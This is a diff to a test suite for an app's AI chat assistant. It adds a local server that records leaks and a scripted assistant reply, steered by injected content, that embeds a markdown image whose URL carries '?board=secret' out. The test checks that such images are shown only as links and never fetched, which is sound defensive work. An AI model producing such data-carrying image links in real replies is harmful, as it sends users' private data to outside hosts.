@@ -5,6 +5,7 @@
 import assert from 'node:assert/strict';
 import { after, before, describe, test } from 'node:test';
 import { spawn } from 'node:child_process';
+import http from 'node:http';
 import { mkdir, mkdtemp, rm, writeFile } from 'node:fs/promises';
 import os from 'node:os';
 import path from 'node:path';
@@ -16,6 +17,14 @@ let s;
 let root;
 let dir;
 let model;
+// Another site's server: every request it gets is a leak.
+const leaks = [];
+const leakServer = http.createServer((req, res) => {
+  leaks.push(req.url);
+  res.writeHead(200, { 'Content-Type': 'image/png' });
+  res.end();
+});
+let leakUrl = '';
 const page = () => s.page;
 
 const RULES = (work) => [
@@ -34,6 +43,8 @@ const RULES = (work) => [
     ],
   },
   { match: 'Build the film edit', steps: [{ text: 'Building the edit from your marks.' }] },
+  // A reply steered by what the assistant read: a picture whose address would carry data out.
+  { match: 'picture of the view', steps: [{ text: `Here it is: ![the view](${leakUrl}?board=secret)` }] },
 ];
 
 async function startModel(folder) {
@@ -53,6 +64,8 @@ before(async () => {
   for (const [name, src] of [['A_sea.mp4', 'testsrc2'], ['B_hills.mp4', 'smptebars']])
     await ffmpeg(['-f', 'lavfi', '-i', `${src}=size=320x180:rate=25:duration=4`, '-c:v', 'libx264', '-preset', 'ultrafast',
       '-pix_fmt', 'yuv420p', path.join(dir, name)]);
+  await new Promise((r) => leakServer.listen(0, '127.0.0.1', r));
+  leakUrl = `http://127.0.0.1:${leakServer.address().port}/leak.png`;
   const folder = path.join(root, 'model');
   await mkdir(folder, { recursive: true });
   await writeFile(path.join(folder, 'rules.json'), JSON.stringify({ rules: RULES(path.join(dir, '_montra')) }));
@@ -74,6 +87,7 @@ before(async () => {
 after(async () => {
   await s?.close();
   model?.child.kill();
+  leakServer.close();
   if (root) await rm(root, { recursive: true, force: true });
 });
 
@@ -127,6 +141,24 @@ describe('assistant chat', () => {
       (await page().locator('[data-testid=chat-user]').allTextContents()).some((t) => t.includes('Build the film edit') && t.includes('keep it under a minute')) || undefined, 60_000);
     await waitFor('its reply', async () =>
       (await page().locator('[data-testid=chat-reply]').allTextContents()).some((t) => t.includes('Building the edit')) || undefined, 120_000);
+  });
+
+  test('a picture from another site in a reply is offered as a link, never fetched', async () => {
+    await page().locator('[data-testid=chat-input]').fill('Please show me a picture of the view');
+    await page().locator('[data-testid=chat-send]').click();
+    const link = page().locator('[data-testid=chat-reply] a', { hasText: 'the view' });
+    await link.waitFor({ timeout: 120_000 });
+    assert.equal(await page().locator('[data-testid=chat-reply] img').count(), 0);
+    assert.equal(await link.getAttribute('rel'), 'noopener noreferrer');
+    // Not even a picture put on the page some other way reaches another site: the page's policy holds.
+    const loaded = await page().evaluate((u) => new Promise((done) => {
+      const img = new Image();
+      img.onload = () => done(true);
+      img.onerror = () => done(false);
+      img.src = u;
+    }), leakUrl);
+    assert.equal(loaded, false);
+    assert.deepEqual(leaks, []);
   });
 
   test('the chat in Russian', async () => {
